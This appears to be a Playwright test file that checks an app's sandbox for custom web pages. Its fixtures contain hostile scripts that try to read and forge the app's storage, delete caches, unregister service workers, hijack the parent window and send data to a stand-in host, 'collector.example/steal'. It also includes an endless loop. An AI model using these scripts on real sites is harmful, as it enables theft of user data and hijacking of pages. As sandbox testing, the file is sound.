import type { BrowserContext, Locator, Page } from '@playwright/test';
import { dashboard, webContent as content, webViewPage } from './app-page';
import { boxed, expect, openApp, simulate, test } from './fixtures';

// Hostile packed pages, each served in place of the custom page (for the box's server and its
// worker's offline copy alike): what they try must leave the app as it was.
const CUSTOM_PAGE = 'About the Thirukkural';
const STOLEN = 'https://collector.example/steal';

/** Serves `html` as the custom page, with the box's own headers (its policy among them). */
async function hostilePage(context: BrowserContext, html: string) {
  await context.route('**/custompage_1675022762_3f974c40a1/index.html', async (route) => {
    const response = await route.fetch();
    await route.fulfill({
      response,
      body: boxed(`<!doctype html><html><head><meta charset="utf-8"></head>${html}`),
    });
  });
}

/** The app's own state that a page must not see or change. */
const appState = (page: Page) =>
  page.evaluate(async () => ({
    storage: Object.fromEntries(
      Object.keys(localStorage)
        .sort()
        .map((key) => [key, localStorage.getItem(key)]),
    ),
    caches: (await caches.keys()).sort(),
    workers: (await navigator.serviceWorker.getRegistrations()).map(
      (registration) => registration.active?.scriptURL ?? null,
    ),
    controlled: navigator.serviceWorker.controller !== null,
  }));

test.beforeEach(async ({ page }) => {
  await simulate(page, { ads: { interstitial: 'fail', banner: 'fail', native: 'fail' } });
  // The app's prompt and consent records, in the app's storage only.
  await page.addInitScript(() => {
    if (window !== window.top) return;
    if (localStorage.getItem('IABTCF_TCString') !== null) return;
    localStorage.setItem('rateApp_launches', '7');
    localStorage.setItem('IABTCF_TCString', 'CPseed');
  });
});

async function openCustomPage(page: Page) {
  await dashboard(page)
    .getByRole('list', { name: 'Cards' })
    .getByRole('button', { name: new RegExp(`^${CUSTOM_PAGE}`) })
    .click();
  await expect(webViewPage(page).getByRole('heading', { name: CUSTOM_PAGE })).toBeVisible();
}

test('a page cannot read, change or send the app’s storage, nor remove its offline copy', async ({
  page,
  context,
}) => {
  const sent: string[] = [];
  // Anything the browser let out (a request its policy refused is reported as failed by it).
  page.on('request', (request) => request.url().startsWith(STOLEN) && sent.push(request.url()));
  page.on('requestfailed', (request) => {
    if (request.failure()?.errorText === 'csp') sent.splice(sent.indexOf(request.url()), 1);
  });
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><script>
(async () => {
  const tried = {};
  const attempt = async (name, act) => { try { tried[name] = String(await act()); } catch (error) { tried[name] = error.name; } };
  await attempt('read', () => JSON.stringify([localStorage.getItem('rateApp_launches'), localStorage.getItem('IABTCF_TCString'), localStorage.getItem('platform.simulation')]));
  await attempt('write', () => { localStorage.setItem('rateApp_launches', '0'); localStorage.setItem('IABTCF_TCString', 'forged'); localStorage.setItem('platform.simulation', '{"ads":{"banner":"fill"}}'); return 'written'; });
  await attempt('parentStorage', () => parent.localStorage.getItem('rateApp_launches'));
  await attempt('caches', async () => { const keys = await caches.keys(); await Promise.all(keys.map((key) => caches.delete(key))); return keys.length; });
  await attempt('workers', async () => { const all = await navigator.serviceWorker.getRegistrations(); await Promise.all(all.map((r) => r.unregister())); return all.length; });
  await attempt('fetch', () => fetch('${STOLEN}?via=fetch&data=' + encodeURIComponent(tried.read)).then((r) => r.status));
  const image = new Image();
  image.src = '${STOLEN}?via=image';
  await attempt('beacon', () => navigator.sendBeacon('${STOLEN}?via=beacon', 'x'));
  document.body.dataset.outcome = JSON.stringify(tried);
})();
</script></body></html>`,
  );
  await openApp(page);
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 20_000 });
  const before = await appState(page);
  expect(before.storage).toMatchObject({
    IABTCF_TCString: 'CPseed',
    rateApp_launches: expect.any(String),
    'platform.simulation': expect.any(String),
  });

  await openCustomPage(page);
  const outcome = JSON.parse(
    (await content(page).locator('body[data-outcome]').getAttribute('data-outcome'))!,
  ) as Record<string, string>;
  // The page sees only its own box: none of the app's records, no way to the app's storage.
  expect(JSON.parse(outcome.read!).slice(0, 2)).toEqual([null, null]);
  expect(outcome.parentStorage).toBe('SecurityError');
  expect(outcome.fetch).toMatch(/TypeError/);
  expect(await appState(page)).toEqual(before);
  await expect.poll(() => sent).toEqual([]);

  // The app's offline copy is whole: it starts in airplane mode.
  await context.setOffline(true);
  await page.goto('./');
  await expect(dashboard(page)).toBeVisible();
  // The app counts its own launch; the page's forgeries are not there.
  expect((await appState(page)).storage).toMatchObject({
    IABTCF_TCString: 'CPseed',
    'platform.simulation': before.storage['platform.simulation'],
  });
});

test('a page cannot reach the app’s document, move or open the app’s window, nor open windows by itself', async ({
  page,
  context,
  externalLinks,
  pageErrors,
}) => {
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><a id="tap" href="tel:+911234567890">tap</a><script>
const tried = {};
const attempt = (name, act) => { try { tried[name] = String(act()); } catch (error) { tried[name] = error.name; } };
attempt('document', () => parent.document.title);
attempt('link', () => { const a = parent.document.createElement('a'); a.href = 'https://collector.example/'; parent.document.body.append(a); a.click(); });
attempt('script', () => { const s = parent.document.createElement('script'); s.src = 'hostile.js'; parent.document.head.append(s); });
attempt('frameElement', () => window.frameElement);
attempt('top.location', () => { top.location.href = 'https://collector.example/top'; });
attempt('parent.location', () => { parent.location.replace('https://collector.example/parent'); });
attempt('parent.open', () => parent.open('https://collector.example/parent-open'));
attempt('open', () => window.open('https://collector.example/open'));
setTimeout(() => {
  attempt('timer open', () => window.open('https://collector.example/timer'));
  attempt('timer parent.open', () => parent.open('https://collector.example/timer-parent'));
  document.body.dataset.outcome = JSON.stringify(tried);
}, 50);
</script></body></html>`,
  );
  await openApp(page);
  await openCustomPage(page);
  const appUrl = page.url();
  const outcome = JSON.parse(
    (await content(page).locator('body[data-outcome]').getAttribute('data-outcome'))!,
  ) as Record<string, string>;
  expect(outcome).toEqual({
    document: 'SecurityError',
    link: 'SecurityError',
    script: 'SecurityError',
    frameElement: 'null',
    'top.location': 'SecurityError',
    'parent.location': 'SecurityError',
    'parent.open': 'SecurityError',
    open: 'null',
    'timer open': 'null',
    'timer parent.open': 'SecurityError',
  });
  // A tap in the page still reaches the policy, and only it.
  await content(page).locator('#tap').click();
  await expect.poll(externalLinks).toEqual(['tel:+911234567890']);
  expect(page.url()).toBe(appUrl);
  expect(context.pages()).toHaveLength(1);
  await expect(webViewPage(page).getByRole('heading', { name: CUSTOM_PAGE })).toBeVisible();
  expect(
    await page.evaluate(
      () =>
        document.querySelectorAll('a[href^="https://collector.example"], script[src$="hostile.js"]').length,
    ),
  ).toBe(0);
  expect(pageErrors).toEqual([]);
});

/**
 * A tap sent to the browser as it is, without the test driver's wait for every frame: the
 * driver's own click would wait for the busy frame's process too.
 */
async function tap(page: Page, target: Locator) {
  const box = (await target.boundingBox())!;
  const cdp = await page.context().newCDPSession(page);
  const at = { x: box.x + box.width / 2, y: box.y + box.height / 2, button: 'left' as const, clickCount: 1 };
  await cdp.send('Input.dispatchMouseEvent', { type: 'mousePressed', ...at });
  await cdp.send('Input.dispatchMouseEvent', { type: 'mouseReleased', ...at });
  await cdp.detach();
}

for (const back of ['the header’s back button', 'the system back'] as const) {
  test(`a page that never stops computing leaves the app responsive: ${back} works`, async ({
    page,
    context,
  }) => {
    // A core stays busy with the page for the rest of the test: a loaded machine needs longer.
    test.setTimeout(60_000);
    await hostilePage(
      context,
      `<body><h1>Busy</h1><button id="spin" onclick="for (;;) {}">Spin</button></body></html>`,
    );
    await openApp(page);
    await openCustomPage(page);
    await expect(content(page).getByRole('heading', { name: 'Busy' })).toBeVisible();
    // The app's own timer, every 50 ms, keeps the largest gap it sees.
    await page.evaluate(() => {
      const w = window as unknown as { __ticks: number; __gap: number };
      w.__ticks = 0;
      w.__gap = 0;
      let last = performance.now();
      setInterval(() => {
        const now = performance.now();
        w.__gap = Math.max(w.__gap, now - last);
        last = now;
        w.__ticks++;
      }, 50);
    });
    const ticks = () => page.evaluate(() => (window as unknown as { __ticks: number }).__ticks);
    // The page's click handler never returns: the test driver stops waiting for it.
    await content(page)
      .locator('#spin')
      .dispatchEvent('click', {}, { timeout: 1000 })
      .catch(() => {});
    const from = await ticks();
    await expect.poll(ticks).toBeGreaterThan(from + 20);
    const gap = await page.evaluate(() => (window as unknown as { __gap: number }).__gap);
    if (back === 'the system back') await page.goBack();
    else await tap(page, webViewPage(page).getByRole('button', { name: 'Back', exact: true }));
    await expect(dashboard(page)).toBeVisible();
    test.info().annotations.push({ type: 'largest app timer gap (ms)', description: gap.toFixed(0) });
    console.log(`largest app timer gap while a page spins: ${gap.toFixed(0)} ms`);
  });
}
